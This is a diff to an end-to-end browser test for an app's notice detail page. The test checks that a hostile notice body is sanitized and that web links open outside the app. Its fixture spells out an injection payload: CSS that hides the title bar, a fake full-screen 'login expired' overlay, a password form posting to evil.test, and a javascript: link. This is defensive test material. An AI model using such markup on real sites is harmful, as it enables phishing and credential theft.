@@ -6,7 +6,6 @@ import {
   seedSession,
   test,
   shownPage,
-  shownFrame,
   loadMoreFooter,
   scrollToEnd,
   visibleToast,
@@ -72,17 +71,21 @@ test.describe('notices and activities', () => {
 
   test('a hostile body leaves the title bar on top, the colours and the app in place, and keeps its own formatting', async ({
     page,
+    context,
     baseURL,
   }) => {
-    const serviceAddress = `${baseURL}/services/property.html?userCode=a%23b`;
+    const linkAddress = `${baseURL}/services/property.html?from=notice#a%23b`;
+    // A style sheet or a link that opens a body is moved out of it by the parser before the
+    // sanitizer's allow-list is asked: these stand after the heading, where only the allow-list can drop them.
     const hostileBody =
+      '<h3>停水通知</h3>' +
       '<style>.kit-bar{display:none!important}body,.kit-page{background:#000!important}:root{--van-primary-color:#f00}</style>' +
       '<link rel="stylesheet" href="/e2e/restyle.css">' +
       '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00;color:#fff">登录已过期，请重新输入密码</div>' +
       '<form action="https://evil.test/"><input type="password" placeholder="密码"><button>登录</button></form>' +
-      '<h3>停水通知</h3><ol><li>关闭总阀</li><li>储水</li></ol><ul><li>一期</li></ul>' +
+      '<ol><li>关闭总阀</li><li>储水</li></ol><ul><li>一期</li></ul>' +
       '<p>扫描<img src="/static/qdStyle/logo_login.png" alt="二维码" width="24" height="24">缴费</p>' +
-      `<p><a href="${serviceAddress}">物业缴费</a></p>` +
+      `<p><a href="${linkAddress}">物业缴费</a></p>` +
       '<p><a href="javascript:document.body.dataset.pwned=1">坏链接</a></p>';
     await page.route(
       (url) => /\/oa\/activeManagement\/(?!list)/.test(url.pathname),
@@ -136,14 +139,16 @@ test.describe('notices and activities', () => {
     expect(await page.evaluate(() => document.body.dataset.pwned)).toBeUndefined();
     await expectRoute(page, NOTICE_DETAIL);
 
-    // A web link opens in the web view above the detail; the app stays where it is.
-    const appOrigin = new URL(page.url()).origin;
+    // A web link opens outside the app, in a window of its own that knows nothing of the app; the
+    // app stays on the detail, with no web view and so no bridge for the page.
+    const appAddress = page.url();
+    const opened = context.waitForEvent('page');
     await link.tap();
-    await expectRoute(page, ROUTES.webview);
-    const frame = await shownFrame(page, /\/services\/property\.html/);
-    expect(frame.url()).toBe(serviceAddress);
-    expect(new URL(page.url()).origin).toBe(appOrigin);
-    await page.goBack();
+    const outside = await opened;
+    await outside.waitForURL(linkAddress);
+    expect(await outside.evaluate(() => window.opener)).toBeNull();
     await expectRoute(page, NOTICE_DETAIL);
+    await expect(page.locator(`[data-route="${ROUTES.webview}"]`)).toHaveCount(0);
+    expect(page.url()).toBe(appAddress);
   });
 });
